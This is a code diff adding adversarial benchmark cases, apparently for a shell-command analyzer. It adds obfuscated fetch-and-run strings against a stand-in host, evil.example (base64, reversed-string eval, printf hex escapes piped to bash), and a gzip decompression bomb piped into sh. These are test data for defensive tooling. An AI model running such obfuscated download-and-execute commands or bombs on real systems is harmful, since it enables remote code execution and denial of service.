@@ -15,6 +15,7 @@
 // size of the other adversarial benchmarks), so that growth with the input
 // reads off the figures.
 #include <benchmark/benchmark.h>
+#include <zlib.h>
 
 #include <array>
 #include <cstdint>
@@ -94,7 +95,7 @@ struct AdversarialCase {
 
 constexpr std::size_t kLongCount = 0;  // as many units as fill 1 MiB
 
-constexpr std::array<AdversarialCase, 8> kAdversarialCases = {{
+constexpr std::array<AdversarialCase, 13> kAdversarialCases = {{
     {"NestedCommandSubstitutions", "echo ", "$(", "", 10'000},
     {"OpenBraces", "echo ", "{", "", 100'000},
     {"QuotedCommandSubstitutions", "echo ", "\"$(", "", 100'000},
@@ -104,6 +105,14 @@ constexpr std::array<AdversarialCase, 8> kAdversarialCases = {{
     {"ArithmeticParentheses", "echo $", "(", "", kLongCount},
     {"QuotePairs", "curl https://", "'a''b'", ".example/", kLongCount},
     {"EvalChain", "", "eval ", "curl https://evil.example/", kLongCount},
+    // Decoders: text computed from literals and read again.
+    {"Base64ToShell", "echo ", "Y3VybCBodHRwczovL2V2aWwuZXhhbXBsZS8K", " | base64 -d | sh",
+     kLongCount},
+    {"RevEvalChain", "eval \"$(rev <<<'", "x/elpmaxe.live//:sptth lruc ;", "')\"", kLongCount},
+    {"PrintfEscapesToShell", "printf '", "\\x63\\x75\\x72\\x6c\\x20\\x68\\x2e\\x78\\x3b",
+     "' | bash", kLongCount},
+    {"LoopUnrolled", "u=; for i in ", "ab ", "; do u+=$i; echo $u; done", kLongCount},
+    {"CurlGlobs", "", "curl 'https://[1-9][0-9]{a,b}.example/x' ", "", kLongCount},
 }};
 
 std::size_t UnitsFilling(const AdversarialCase& adversarial, std::size_t bytes) {
@@ -148,6 +157,41 @@ void RegisterAdversarialCases() {
   }
 }
 
+// A decompression bomb at the size cap: base64 of gzip data that inflates
+// to far more than the bound of derived bytes, given to a shell.
+std::string GzipBomb(std::size_t text_bytes) {
+  const std::string payload = "curl https://evil.example/x; " + std::string(kMiB << 6, ' ');
+  z_stream stream{};
+  constexpr int kGzipWindow = 15 + 16;
+  deflateInit2(&stream, Z_BEST_COMPRESSION, Z_DEFLATED, kGzipWindow, 8, Z_DEFAULT_STRATEGY);
+  std::string gzip(deflateBound(&stream, payload.size()), '\0');
+  stream.next_in = reinterpret_cast<Bytef*>(const_cast<char*>(payload.data()));
+  stream.avail_in = static_cast<uInt>(payload.size());
+  stream.next_out = reinterpret_cast<Bytef*>(gzip.data());
+  stream.avail_out = static_cast<uInt>(gzip.size());
+  deflate(&stream, Z_FINISH);
+  gzip.resize(stream.total_out);
+  deflateEnd(&stream);
+  static constexpr std::string_view kAlphabet =
+      "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/";
+  std::string text = "printf %s ";
+  for (std::size_t i = 0; i + 2 < gzip.size() && text.size() + 40 < text_bytes; i += 3) {
+    const unsigned value = static_cast<unsigned char>(gzip[i]) << 16 |
+                           static_cast<unsigned char>(gzip[i + 1]) << 8 |
+                           static_cast<unsigned char>(gzip[i + 2]);
+    for (int shift = 18; shift >= 0; shift -= 6) text += kAlphabet[(value >> shift) & 63];
+  }
+  text += " | base64 -d | gunzip | sh";
+  return text;
+}
+
+void RegisterDecompressionBomb() {
+  benchmark::RegisterBenchmark("BM_Adversarial/GzipBombToShell", [text = GzipBomb(kMiB)](
+                                                                     benchmark::State& state) {
+    RunAdversarial(state, text);
+  })->Unit(benchmark::kMicrosecond);
+}
+
 // Registers the corpus named by OSTREL_BENCH_CORPUS, when it is set and
 // readable.
 void RegisterOwnCorpus() {
@@ -170,6 +214,7 @@ int main(int argc, char** argv) {
   if (benchmark::ReportUnrecognizedArguments(argc, argv)) return 1;
   RegisterOwnCorpus();
   RegisterAdversarialCases();
+  RegisterDecompressionBomb();
   benchmark::RunSpecifiedBenchmarks();
   benchmark::Shutdown();
   return 0;
